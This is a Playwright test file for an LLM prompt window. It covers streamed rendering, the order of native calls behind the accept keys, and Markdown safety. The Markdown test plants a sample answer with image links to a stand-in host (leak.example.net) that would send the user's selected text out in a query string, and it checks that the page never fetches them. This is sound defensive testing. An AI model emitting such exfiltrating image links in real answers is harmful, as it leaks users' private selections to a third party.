// The prompt window's page in Chromium with the native side faked: a run
// streams in, the keys accept it in the right order, and an answer's
// Markdown cannot make the page fetch anything.
import type { Page, Request } from "playwright-core";
import type { NativeCall } from "../../src/test/native-core";
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, inject, it } from "vitest";
import { startBrowserApp, type BrowserApp } from "./harness";

let app: BrowserApp;
let page: Page;
let streams: Array<{ channel: number; token: string; next: number }>;
let requests: string[];

beforeAll(async () => {
  app = await startBrowserApp(inject("distDir"));
  app.native.db.run(
    `INSERT INTO prompts (id, name, prompt, "order", show_diff, created_at, updated_at)
     VALUES ('fix', 'Fix grammar', 'Fix: {{input}}', 0, 1, 1, 1), ('plain', 'Plain', 'Say: {{input}}', 1, 0, 2, 2)`,
  );
  app.native.stores.writeFile("settings.json", { SOUND_ENABLED: false });
});
afterAll(() => app?.close());

beforeEach(async () => {
  app.native.reset();
  streams = [];
  app.native.answer("take_pending_prompt", null);
  app.native.answer("stream_llm", (args: Record<string, unknown>, call: NativeCall) => {
    streams.push({ channel: Number(String(args.onMessage).slice("__CHANNEL__:".length)), token: call.page ?? "", next: 0 });
    return `req-${streams.length}`;
  });
  ({ page } = await app.open("/prompt.html"));
  requests = [];
  page.on("request", (request: Request) => requests.push(request.url()));
  await expect.poll(() => app.native.callsOf("take_pending_prompt").length).toBe(1);
});
afterEach(() => page?.close());

async function send(n: number, message: unknown) {
  const stream = streams[n]!;
  const text = JSON.stringify({ kind: "channel", page: stream.token, id: stream.channel, index: stream.next++, message });
  await page.evaluate((t) => window.__BREVANO_IPC__!.deliver(t), text);
}
const token = (delta: string) => ({ event: "Token", data: { delta } });
const complete = (text: string) => ({
  event: "Complete",
  data: { text, stats: { tokens: { total: 3, input: 1, output: 2 }, duration: 50 } },
});

async function openPrompt(promptId: string, content: string) {
  app.native.emit("open_prompt", { prompt_id: promptId, source: "clipboard", content, content_source: "selection", minimal_mode: false });
  await expect.poll(() => streams.length).toBe(1);
}

const commandsOf = (names: string[]) => app.native.calls.filter((c) => names.includes(c.cmd)).map((c) => c.cmd);
const ACCEPT = ["plugin:clipboard-manager|write_text", "restore_previous_focus", "simulate_paste_command", "plugin:window|hide"];

describe("a streamed answer", () => {
  it("grows on screen token by token and shows its difference to the input once complete", async () => {
    await openPrompt("fix", "Their going home");
    const body = page.getByTestId("result-body");
    await send(0, token("They're "));
    await expect.poll(() => body.innerText()).toContain("They're");
    await send(0, token("going"));
    await expect.poll(() => body.innerText()).toContain("They're going");
    expect(await page.getByTestId("diff-inline").count()).toBe(0);
    await send(0, token(" home"));
    await send(0, complete("They're going home"));
    await expect.poll(() => page.getByTestId("diff-inline").count()).toBe(1);
    // The rejected-or-kept parts of the input and the answer are both shown.
    const diff = await page.getByTestId("diff-inline").innerText();
    expect(diff).toContain("Their");
    expect(diff).toContain("They're");
  });
});

describe("accept keys", () => {
  it.each([
    { keys: "Enter", expected: ["plugin:clipboard-manager|write_text", "restore_previous_focus", "plugin:window|hide"] },
    { keys: "Shift+Enter", expected: ACCEPT },
  ])("$keys calls the native side in order", async ({ keys, expected }) => {
    await openPrompt("plain", "hello");
    await send(0, token("Hi"));
    await send(0, complete("Hi there"));
    await expect.poll(() => page.getByTestId("result-body").innerText()).toContain("Hi there");
    await page.keyboard.press(keys);
    await expect.poll(() => commandsOf(ACCEPT)).toEqual(expected);
    expect(app.native.callsOf("plugin:clipboard-manager|write_text")[0]!.args).toEqual({ text: "Hi there" });
  });
});

describe("Markdown in an answer", () => {
  it("never fetches an image's address, and a link opens through the URL opener", async () => {
    await openPrompt("plain", "secret selection");
    const answer =
      "See [the docs](https://docs.example.org/guide).\n\n" +
      "![tracking](https://leak.example.net/pixel.png?q=secret%20selection)\n\n" +
      '<img src="https://leak.example.net/raw.png">';
    await send(0, token(answer));
    await send(0, complete(answer));
    const link = page.getByRole("link", { name: "the docs" });
    await link.waitFor();
    await page.waitForTimeout(300);
    expect(requests.filter((url) => url.includes("leak.example.net"))).toEqual([]);
    expect(await page.locator("img").count()).toBe(0);

    await link.click();
    await expect
      .poll(() => app.native.callsOf("plugin:opener|open_url").map((c) => c.args?.url))
      .toEqual(["https://docs.example.org/guide"]);
    // The page itself stays where it is.
    expect(new URL(page.url()).pathname).toBe("/prompt.html");
    expect(requests.filter((url) => url.includes("docs.example.org"))).toEqual([]);
  });
});
